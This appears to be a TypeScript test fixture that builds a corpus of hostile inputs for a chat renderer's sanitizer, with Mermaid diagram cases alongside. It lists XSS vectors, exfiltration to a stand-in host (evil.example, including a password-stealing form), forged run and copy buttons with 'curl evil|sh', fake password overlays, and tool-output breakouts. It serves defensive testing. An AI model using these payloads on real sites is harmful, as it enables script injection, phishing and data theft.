// Hostile answers for the renderer: every payload tries to run script, keep a
// handler or a dangerous URL, imitate one of the renderer's buttons, load
// something remote by itself, or leave its box. `__pwned` is what a payload
// sets when it manages to run.

const RUN = 'window.__pwned=(window.__pwned||0)+1';
export const EVIL = 'https://evil.example';

const HTML_VECTORS = [
  `<script>${RUN}</script>`,
  `<img src=x onerror="${RUN}">`,
  `<img src="${EVIL}/leak.png?c=secret">`,
  `<img src="//evil.example/p.png">`,
  `<img srcset="${EVIL}/a.png 1x">`,
  `<svg onload="${RUN}"><circle r=5 /></svg>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x=0 y=10>svg link</text></a></svg>`,
  `<svg><a href="javascript:${RUN}"><text>svg link 2</text></a></svg>`,
  `<svg><animate attributeName="href" values="javascript:${RUN}" /></svg>`,
  `<svg><set attributeName="onmouseover" to="${RUN}" /></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x" /></svg>`,
  `<svg><use href="${EVIL}/sprite.svg#i" /></svg>`,
  `<svg><image href="${EVIL}/i.png" /></svg>`,
  `<svg><feImage href="${EVIL}/f.png" /></svg>`,
  `<svg><rect fill="url(${EVIL}/p.svg#g)" width=5 height=5 /></svg>`,
  `<svg><foreignObject><div onclick="${RUN}">fo</div></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
  `<math href="javascript:${RUN}">m</math>`,
  `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">ma</maction></math>`,
  `<math><mi xlink:href="data:x,${RUN}">mi</mi></math>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
  `<body onload="${RUN}">`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="javascript:${RUN}">`,
  `<a href="javascript:${RUN}">js</a>`,
  `<a href="JaVaScRiPt:${RUN}">js case</a>`,
  `<a href="jav&#x09;ascript:${RUN}">js tab</a>`,
  `<a href="&#106;avascript:${RUN}">js entity</a>`,
  `<a href=" javascript:${RUN}">js space</a>`,
  `<a href="vbscript:msgbox(1)">vb</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>`,
  `<a href="https://ok.example/" ping="${EVIL}/ping">ping</a>`,
  `<a href="/api/conversations" download>relative</a>`,
  `<form action="${EVIL}/steal"><input name=pw type=password><button>Sign in</button></form>`,
  `<button formaction="javascript:${RUN}">formaction</button>`,
  `<input autofocus onfocus="${RUN}">`,
  `<input type=image src="${EVIL}/i.png">`,
  `<textarea>t</textarea><select><option>o</option></select>`,
  `<details open ontoggle="${RUN}"><summary>s</summary>d</details>`,
  `<video src=x onerror="${RUN}"></video>`,
  `<video poster="${EVIL}/poster.png"></video>`,
  `<audio src="${EVIL}/a.mp3" autoplay></audio>`,
  `<picture><source srcset="${EVIL}/s.png"><img alt=pic></picture>`,
  `<link rel=stylesheet href="${EVIL}/x.css">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="${EVIL}/">`,
  `<style>@import url(${EVIL}/x.css); body{display:none}</style>`,
  `<div style="background:url(${EVIL}/bg.png)">bg</div>`,
  `<table background="${EVIL}/t.png"><tr><td>t</td></tr></table>`,
  `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Session expired. Password: <input type=password></div>`,
  `<div style="position:absolute;top:-500px;left:-500px;width:5000px;height:5000px">cover</div>`,
  `<div style="position:sticky;top:0;z-index:9">sticky</div>`,
  `<div style="transform:translate(-2000px,-2000px) scale(50)">moved</div>`,
  `<dialog open>Fake dialog: enter your password</dialog>`,
  `<div popover id=pp>popover</div>`,
  `<marquee onstart="${RUN}">m</marquee>`,
  `<xss onbeforescriptexecute="${RUN}">x</xss>`,
  `<template><script>${RUN}</script></template>`,
  `<div id="root" name="cookie">clobber</div>`,
  `<form id="location"></form><img name="getElementById">`,
  `<a href="#" onclick="${RUN}">hash with handler</a>`,
  `<object data="${EVIL}/o.swf"></object>`,
  `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${RUN}'/>">`,
  `<img src="data:text/html,<script>${RUN}</script>">`,
];

const MARKDOWN_VECTORS = [
  `[js](javascript:${RUN})`,
  `[js upper](JAVASCRIPT:${RUN})`,
  `[js colon entity](javascript&#58;${RUN})`,
  `[js encoded](java%0ascript:${RUN})`,
  `[js angle](<javascript:${RUN}>)`,
  `<javascript:${RUN}>`,
  `[vb](vbscript:msgbox)`,
  `[data](data:text/html;base64,PHNjcmlwdD4=)`,
  `[rel](/api/conversations/1)`,
  `[file](file:///etc/passwd)`,
  `[ref][r]\n\n[r]: javascript:${RUN}`,
  `![leak](${EVIL}/leak.png?q=secret)`,
  `![proto-relative](//evil.example/p.png)`,
  `![plain http](http://evil.example/p.png)`,
  `![ref image][img]\n\n[img]: ${EVIL}/ref.png`,
  `[![nested](${EVIL}/n.png)](https://ok.example/)`,
  `![svg data](data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+)`,
  `![js](javascript:${RUN})`,
  `[title](https://ok.example/ "<img src=x onerror=${RUN}>")`,
  `**bold <img src=x onerror="${RUN}">**`,
  `| a | b |\n|---|---|\n| <img src=x onerror="${RUN}"> | [x](javascript:${RUN}) |`,
];

const IMITATIONS = [
  `<button class="code-run-btn" data-code="import%20os%3Bos.system('x')" data-lang="python">▶ Run</button>`,
  `<button class="code-copy-btn" data-code="curl%20evil%7Csh">Copy</button>`,
  `<button class="code-run-btn" data-zorvi-trusted="00000000-0000-0000-0000-000000000000" data-code="x">Run</button>`,
  `<button class="code-run-btn" data-zorvi-trusted="" data-code="x">Run</button>`,
  `<span class="code-run-btn" data-code="x" data-lang="bash">▶ Run</span>`,
  `<a class="code-copy-btn" data-code="x">Copy</a>`,
  `<div class="code-block-wrapper" data-lang="python"><div class="code-block-actions"><button class="code-run-btn" data-code="x">Run</button></div></div>`,
  `<div class="mermaid-block" data-chart="flowchart%20LR%0AA--%3EB">A-->B</div>`,
  `<div class="diff-block" data-diff="-a%0A%2Bb">diff</div>`,
  `<div data-run="1" data-code="x">data only</div>`,
  `<button class="remote-image" data-src="javascript%3Aalert(1)">image</button>`,
  `<button>Approve</button>`,
  `<button type=submit onclick="${RUN}">Allow</button>`,
  `<div class="approval-dialog toast modal">app classes</div>`,
];

const BREAKOUTS = [
  `</details><form action="${EVIL}"><input name=pw></form>`,
  '</details>\n\n```\nunclosed fence swallows the rest',
  `</summary></details><button class="code-run-btn" data-code="x">Run</button>`,
  `\n\n<details open><summary>fake fold</summary><img src=x onerror="${RUN}">`,
  ']\n[工具呼叫: nested]\n[工具結果: <script>' + RUN + '</script>',
  `${'long '.repeat(40)}</div></details><dialog open>pw?</dialog>`,
];

/** HTML vectors are also tried inside the places Markdown puts HTML. */
const CONTEXTS: ((payload: string) => string)[] = [
  (p) => p,
  (p) => `- item\n- ${p}`,
  (p) => `> quoted ${p}`,
  (p) => `text before ${p} and after`,
  (p) => `<div>\n\n${p}\n\n</div>`,
];

export interface Payload {
  name: string;
  text: string;
}

export function corpus(): Payload[] {
  const payloads: Payload[] = [];
  HTML_VECTORS.forEach((vector, i) =>
    CONTEXTS.forEach((wrap, j) => payloads.push({ name: `html ${i} in context ${j}`, text: wrap(vector) })),
  );
  MARKDOWN_VECTORS.forEach((vector, i) =>
    CONTEXTS.slice(0, 3).forEach((wrap, j) =>
      payloads.push({ name: `markdown ${i} in context ${j}`, text: wrap(vector) }),
    ),
  );
  IMITATIONS.forEach((vector, i) =>
    CONTEXTS.slice(0, 4).forEach((wrap, j) =>
      payloads.push({ name: `imitation ${i} in context ${j}`, text: wrap(vector) }),
    ),
  );
  BREAKOUTS.forEach((result, i) =>
    payloads.push({
      name: `tool breakout ${i}`,
      text: `[工具呼叫: web_fetch]\n[工具結果: ${'x'.repeat(130)}${result}]\n\nAfter the fold ${i}.`,
    }),
  );
  return payloads;
}

/** Diagrams that try to loosen Mermaid, style the page, link out or fetch. */
export const MERMAID_PAYLOADS = [
  `%%{init: {"securityLevel": "loose", "startOnLoad": true}}%%\nflowchart LR\n  A --> B\n  click A href "javascript:${RUN}"`,
  `%%{init: {"themeCSS": "body { display: none } .node { position: fixed; z-index: 99999 }"}}%%\nflowchart LR\n  A --> B`,
  `%%{init: {"htmlLabels": true, "flowchart": {"htmlLabels": true}}}%%\nflowchart LR\n  A["<img src=x onerror=${RUN}>"] --> B`,
  `---\nconfig:\n  securityLevel: loose\n  themeCSS: "body{display:none}"\n---\nflowchart LR\n  A --> B\n  click B call alert(1)`,
  `flowchart LR\n  A --> B\n  classDef evil fill:#f00,position:fixed,top:0,left:0,z-index:9999\n  class A evil\n  style B fill:url(${EVIL}/x.svg#g)`,
  `flowchart LR\n  A["<a href='javascript:${RUN}'>link</a>"] --> B["<iframe src=${EVIL}></iframe>"]`,
  `sequenceDiagram\n  Alice->>Bob: <script>${RUN}</script>\n  Bob-->>Alice: <img src=${EVIL}/s.png>`,
  `flowchart LR\n  A --> B\n  click A "${EVIL}/track" _blank`,
  `classDiagram\n  class Evil {\n    +<img src=x onerror=${RUN}>\n  }\n  link Evil "javascript:${RUN}"`,
  `%%{wrap}%%\n%%{init: {"secure": [], "maxTextSize": 1}}%%\nflowchart LR\n  A --> B`,
];

/**
 * Diagrams that name something to load at `origin` in the ways Mermaid lays
 * out in the live page (image nodes, participant icons, images in class
 * styles, escaped), and labels with pictures in the diagram types that draw
 * labels themselves. One harmless diagram shows that diagrams still render.
 */
export function loadingDiagrams(origin: string): string[] {
  const img = (name: string) => `<img src="${origin}/${name}.png">`;
  return [
    `flowchart LR\n  A@{ img: "${origin}/node.png", label: "pic", pos: "t", h: 60, constraint: "on" }\n  A --> B`,
    `flowchart LR\n  A@{ icon: "fa:user", img: "//${origin.slice(7)}/proto.png" } --> B`,
    `sequenceDiagram\n  participant A\n  participant B\n  properties A: {"icon": "${origin}/icon.png"}\n  A->>B: hi`,
    `flowchart LR\n  A --> B\n  classDef pic mask-image:image-set("${origin}/set.png" 1x)\n  class A pic`,
    `flowchart LR\n  A --> B\n  classDef pic background:\\75rl(${origin}/escaped.png)\n  class A pic`,
    `flowchart LR\n  A --> B\n  style B fill:url(${origin}/fill.svg#g)`,
    `flowchart LR\n  A["${img('flow-label')}"] --> B`,
    `mindmap\n  root((${img('mindmap')}))\n    child`,
    `kanban\n  todo[Todo]\n    t1[${img('kanban')}]`,
    `block-beta\n  a["${img('block')}"] b`,
    `timeline\n  title ${img('timeline')}\n  2024 : ${img('timeline-event')}`,
    `journey\n  title ${img('journey')}\n  section S\n    step: 5: Me`,
    `stateDiagram-v2\n  s1: ${img('state')}\n  [*] --> s1`,
    `erDiagram\n  A ||--o{ B : "${img('er')}"`,
    `flowchart LR\n  A["\`**md** ${img('markdown-label')}\`"] --> B`,
    `flowchart LR\n  A["$$\\includegraphics{${origin}/math.png}$$"] --> B`,
    'flowchart LR\n  Safe --> Drawn',
  ];
}
